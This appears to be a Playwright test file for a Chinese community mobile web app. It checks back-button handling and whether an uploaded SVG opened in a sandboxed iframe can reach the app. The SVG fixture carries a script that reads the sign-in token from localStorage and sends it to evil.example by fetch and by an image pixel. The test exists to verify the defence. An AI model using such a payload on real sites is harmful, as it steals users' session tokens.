import { expect, test } from '@playwright/test'
import { openAddress, screen } from './screens'
import { answerLocationPrompt, DEMO_TOKEN, signInBeforeStart } from './signIn'

test('a back press closes the scan overlay before any screen; the quick menu stays open for a tap elsewhere', async ({
  page,
}) => {
  const errors: string[] = []
  page.on('pageerror', (e) => errors.push(e.message))
  await page.request.post('/__test/reset')
  await page.goto('/')
  const bar = screen(page, 'pages/gov/index').locator('.top-data')
  const plus = bar.getByRole('button', { name: '快捷菜单' })
  const menu = bar.locator('.top-data__pop')

  await plus.click()
  await expect(menu).toBeVisible()
  // a tap that lands on the page outside the bar
  await page.evaluate(() => document.body.dispatchEvent(new MouseEvent('click', { bubbles: true })))
  await expect(menu).toBeVisible()
  await plus.click()
  await expect(menu).toHaveCount(0)

  // on the tab, a back press with nothing over it would offer to quit; with the overlay up it closes that
  await plus.click()
  await menu.getByText('扫一扫').click()
  const overlay = page.getByRole('button', { name: '从相册选择' })
  await expect(overlay).toBeVisible()
  await page.goBack()
  await expect(overlay).toHaveCount(0)
  await expect(screen(page, 'pages/gov/index')).toBeVisible()
  await expect(page.getByText('再按一次退出应用')).toHaveCount(0)
  await page.goBack()
  await expect(page.getByText('再按一次退出应用')).toBeVisible()
  expect(errors).toEqual([])
})

/** A picture that tries to take the sign-in with it, by every way a script has. */
const HOSTILE_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>
  const t = (() => { try { return localStorage.getItem('newToken') } catch (e) { return 'no-storage' } })()
  try { localStorage.setItem('taken', String(t)) } catch (e) {}
  try { top.document.title = 'taken' } catch (e) {}
  fetch('http://evil.example/steal?t=' + encodeURIComponent(t)).catch(() => {})
  new Image().src = 'http://evil.example/pixel?t=' + encodeURIComponent(t)
</script></svg>`

test('an uploaded SVG with a script, opened from a post detail, reads nothing of the app and sends nothing', async ({
  page,
}) => {
  await page.request.post('/__test/reset')
  await signInBeforeStart(page)
  await answerLocationPrompt(page)
  // stored through the document endpoint, as a post's 文件上传 would
  const stored = await page.request.post('/upload/file', {
    multipart: { mypic: { name: '名单.svg', mimeType: 'image/svg+xml', buffer: Buffer.from(HOSTILE_SVG) } },
  })
  const pic = ((await stored.json()) as { pic: string }).pic
  // served as a careless server would serve it: the app alone has to keep it harmless
  await page.route(pic, (route) =>
    route.fulfill({ status: 200, contentType: 'image/svg+xml', body: HOSTILE_SVG }),
  )
  const leaked: string[] = []
  await page.route('http://evil.example/**', (route) => {
    leaked.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
  // the post names the file as its document
  await page.route('**/v6/wemedia/wemedia/get_service_detail?*', async (route) => {
    const response = await route.fetch()
    const json = (await response.json()) as { data: Record<string, unknown>[] }
    json.data[0].file = JSON.stringify([{ name: '候选人名单', url: pic }])
    await route.fulfill({ response, json })
  })

  await page.goto('/')
  await expect(screen(page, 'pages/gov/index')).toBeVisible()
  // the file comes from the app's own origin: only the frame keeps it out
  expect(new URL(pic).origin).toBe(new URL(page.url()).origin)
  await openAddress(page, '/pages/xiaoqu/info/infodetail?id=504')
  const detail = screen(page, 'pages/xiaoqu/info/infodetail')
  await detail.locator('.info-detail__doc', { hasText: '候选人名单' }).click()
  const frame = screen(page, 'pages/webview/webview').locator('iframe')
  await expect(frame).toHaveAttribute('src', pic)
  expect((await frame.getAttribute('sandbox'))?.split(/\s+/)).not.toContain('allow-same-origin')
  // let the file load and its script have every chance to run
  await expect(screen(page, 'pages/webview/webview').locator('.loading-more')).toHaveCount(0)
  await page.waitForTimeout(500)

  expect(leaked).toEqual([])
  expect(await page.title()).not.toBe('taken')
  const storage = await page.evaluate(() => ({
    taken: localStorage.getItem('taken'),
    token: localStorage.getItem('newToken'),
  }))
  expect(storage).toEqual({ taken: null, token: JSON.stringify(DEMO_TOKEN) })
})
